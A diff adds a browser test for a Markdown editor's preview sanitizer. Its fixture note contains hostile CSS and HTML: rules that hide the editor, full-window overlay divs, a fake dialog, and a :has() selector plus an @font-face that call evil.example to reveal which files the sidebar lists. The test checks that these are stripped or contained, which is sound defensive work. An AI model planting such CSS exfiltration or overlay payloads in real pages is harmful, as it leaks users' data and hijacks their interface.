@@ -59,6 +59,31 @@ const RICH = [
   "[sibling](other.md) [frag](other.md#part) [top](#doc)",
 ].join("\n");
 
+// A note that tries to restyle and cover the program, and to tell a server which files the
+// side bar lists; its own styling of its own text must still work.
+const STYLED = [
+  "# Styled",
+  "",
+  '<p class="mine">styled</p>',
+  "",
+  "<style>",
+  "#editor-pane, .cm-editor, #sidebar { display: none !important; }",
+  "body { background: red !important; }",
+  ".mine { color: rgb(1, 2, 3); }",
+  "@media screen { p.mine { font-weight: 700; } }",
+  "@supports (display: grid) { .mine::after { content: '!'; } .mine { text-decoration: underline; } }",
+  '#sidebar:has([data-path*="s.md"]) ~ #content p { background: url(https://evil.example/has-s); }',
+  "@keyframes fade { from { opacity: 0; } }",
+  "@font-face { font-family: x; src: url(https://evil.example/font); }",
+  "</style>",
+  "",
+  '<div style="position: fixed; inset: 0; z-index: 99999; background: black">cover</div>',
+  "",
+  '<div role="dialog"><button type="button">trap</button></div>',
+  "",
+  '<div style="position: absolute; top: -2000px; left: -2000px; width: 9000px; height: 9000px; background: black">huge</div>',
+].join("\n");
+
 async function openDoc(files, path, view = "split") {
   const opened = await openPage(browser, server, {
     bridge: { folder: W, files, session: { lastFolder: W, viewMode: view, openTabs: [{ filePath: path, scrollTop: 0 }] } },
@@ -82,6 +107,47 @@ describe("preview", () => {
       assert.equal(page.url(), url);
       assert.deepEqual((await bridge.calls("open_external")).map((c) => c.args.url), ["https://example.com/"]);
       assert.deepEqual((await watch()).errors, []);
+    } finally {
+      await context.close();
+    }
+  });
+
+  test("a note's styles and fixed elements stay inside the preview", async () => {
+    const { page, context } = await openDoc({ [`${W}/s.md`]: STYLED }, `${W}/s.md`, "split");
+    try {
+      await page.waitForSelector("#preview-pane .mine");
+      const seen = await page.evaluate(() => {
+        const shown = (sel) => {
+          const el = document.querySelector(sel);
+          return Boolean(el) && getComputedStyle(el).display !== "none" && el.getBoundingClientRect().width > 0;
+        };
+        // Points of the window outside the preview: none may land on something of the note.
+        const pane = document.getElementById("preview-pane").getBoundingClientRect();
+        const outside = [];
+        for (let x = 5; x < innerWidth; x += 40) {
+          for (let y = 5; y < innerHeight; y += 40) {
+            if (x >= pane.left && x <= pane.right && y >= pane.top && y <= pane.bottom) continue;
+            const hit = document.elementFromPoint(x, y);
+            if (hit && hit.closest("#preview-pane")) outside.push([x, y, hit.className]);
+          }
+        }
+        const mine = getComputedStyle(document.querySelector("#preview-pane .mine"));
+        return {
+          editor: shown("#editor-pane") && shown(".cm-editor"),
+          sidebar: shown("#sidebar"),
+          body: getComputedStyle(document.body).backgroundColor,
+          outside,
+          mine: [mine.color, mine.fontWeight, mine.textDecorationLine],
+          sheet: document.querySelector("#preview-pane style")?.textContent ?? "",
+        };
+      });
+      // The note's "dialog" is no dialog of the page: it does not take the keyboard.
+      await page.click(".cm-content");
+      assert.ok(await page.evaluate(() => document.querySelector(".cm-editor").contains(document.activeElement)));
+      const { body, sheet, ...rest } = seen;
+      assert.deepEqual(rest, { editor: true, sidebar: true, outside: [], mine: ["rgb(1, 2, 3)", "700", "underline"] });
+      assert.notEqual(body, "rgb(255, 0, 0)");
+      assert.doesNotMatch(sheet, /:has|@import|@keyframes|@font-face|evil/);
     } finally {
       await context.close();
     }
